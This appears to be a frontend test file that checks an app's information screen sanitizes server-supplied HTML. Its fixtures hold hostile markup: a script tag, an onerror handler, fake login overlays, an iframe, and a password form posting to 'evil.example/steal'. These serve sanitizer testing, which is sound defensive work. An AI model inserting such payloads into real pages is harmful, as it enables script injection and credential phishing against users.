// @vitest-environment jsdom
import { createServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { mountApp } from '../../helpers/mountApp'
import { useStandIn } from '../../helpers/session'

// jsdom cannot move the document to another origin, so calls go cross-origin to servers that allow it.
const standIn = useStandIn({ signedIn: false })
let hostile: Server
let hostileUrl = ''
let served = ''

const hostileDocument =
  '<h3>关于我们</h3><p>澄源能源集团</p><script>window.ran = true</script><img src="x.png" onerror="window.ran = true">'

beforeAll(async () => {
  hostile = createServer((request, response) => {
    response.setHeader('Access-Control-Allow-Origin', '*')
    response.setHeader('Access-Control-Allow-Headers', '*')
    if (request.method === 'OPTIONS') return response.writeHead(204).end()
    response.setHeader('Content-Type', 'application/json')
    response.end(JSON.stringify({ errorCode: 0, errorInfo: '', data: served }))
  })
  await new Promise<void>((resolve) => hostile.listen(0, '127.0.0.1', resolve))
  hostileUrl = `http://127.0.0.1:${(hostile.address() as AddressInfo).port}`
})

afterAll(async () => {
  await new Promise((resolve) => hostile.close(resolve))
})

async function showServed(document: string): Promise<Element> {
  served = document
  const app = await mountApp({ url: '/pages/setting/information?key=about&title=关于我们', serverUrl: hostileUrl })
  return app.currentPage().element.querySelector('.information__body')!
}

describe('information screen', () => {
  it('shows the server document without its script or event handler', async () => {
    served = hostileDocument
    const app = await mountApp({ url: '/pages/setting/information?key=about&title=关于我们', serverUrl: hostileUrl })
    const body = app.currentPage().element.querySelector('.information__body')!
    expect(app.currentPage().title).toBe('关于我们')
    expect(body.textContent).toContain('澄源能源集团')
    expect(body.querySelector('script')).toBeNull()
    expect(body.querySelector('img')!.hasAttribute('onerror')).toBe(false)
    expect((window as { ran?: boolean }).ran).toBeUndefined()
  })

  it.each([
    ['a style sheet', '<style>.tv-page { display: none } body { background: red }</style>'],
    ['a fixed overlay', '<div style="position: fixed; inset: 0; z-index: 9999; background: #fff">登录已过期</div>'],
    ['an overlay borrowing the app’s classes', '<div class="van-overlay tv-toast" id="app">登录已过期</div>'],
    ['a transformed layer', '<div style="transform: translate(0, -100px) scale(9); will-change: transform">置顶</div>'],
    ['a password form', '<form action="https://evil.example/steal"><input name="user"><input type="password"><button>登录</button></form>'],
    ['a frame', '<iframe src="https://evil.example/login"></iframe><object data="x.swf"></object>'],
  ])('keeps the text but renders none of %s', async (_case, hostile) => {
    const body = await showServed(`<h3>关于我们</h3><p>澄源能源集团</p>${hostile}`)
    expect(body.textContent).toContain('澄源能源集团')
    expect(body.querySelector('style, link, form, input, button, textarea, select, iframe, object, embed, [class], [id]')).toBeNull()
    for (const styled of body.querySelectorAll('[style]')) {
      expect(styled.getAttribute('style')).not.toMatch(/position|z-index|inset|transform|will-change/)
    }
  })

  it('keeps the plain formatting of server text', async () => {
    const body = await showServed(
      '<p style="color: #c00; text-align: center; font-weight: bold; position: absolute; top: 0">重要通知</p>' +
        '<p style="background-color: #ff0; background-image: url(https://evil.example/t.gif)">提示</p>',
    )
    const paragraphs = body.querySelectorAll('p')
    const notice = paragraphs[0]!
    const hint = paragraphs[1]!
    expect(notice.getAttribute('style')).toBe('color: #c00; text-align: center; font-weight: bold')
    expect(hint.getAttribute('style')).toBe('background-color: #ff0')
  })

  it('loads its document while nobody is logged in', async () => {
    const app = await mountApp({ url: '/pages/setting/information?key=privacyPolicy&title=隐私政策', serverUrl: standIn.url })
    const asked = standIn.requests.filter((request) => request.path === '/api/information/index.html')
    expect(asked.map((request) => [request.query.key, request.hasToken])).toEqual([['privacyPolicy', false]])
    expect(app.currentPage().element.textContent).toContain('我们重视您的个人信息保护')
  })

  it('stays empty and says why when the server has no document under the key', async () => {
    const app = await mountApp({ url: '/pages/setting/information?key=release&title=更新说明', serverUrl: standIn.url })
    expect(app.currentPage().title).toBe('更新说明')
    expect(app.currentPage().element.querySelector('.information__body')).toBeNull()
    expect(app.toasts()).toEqual(['未找到该信息'])
  })
})
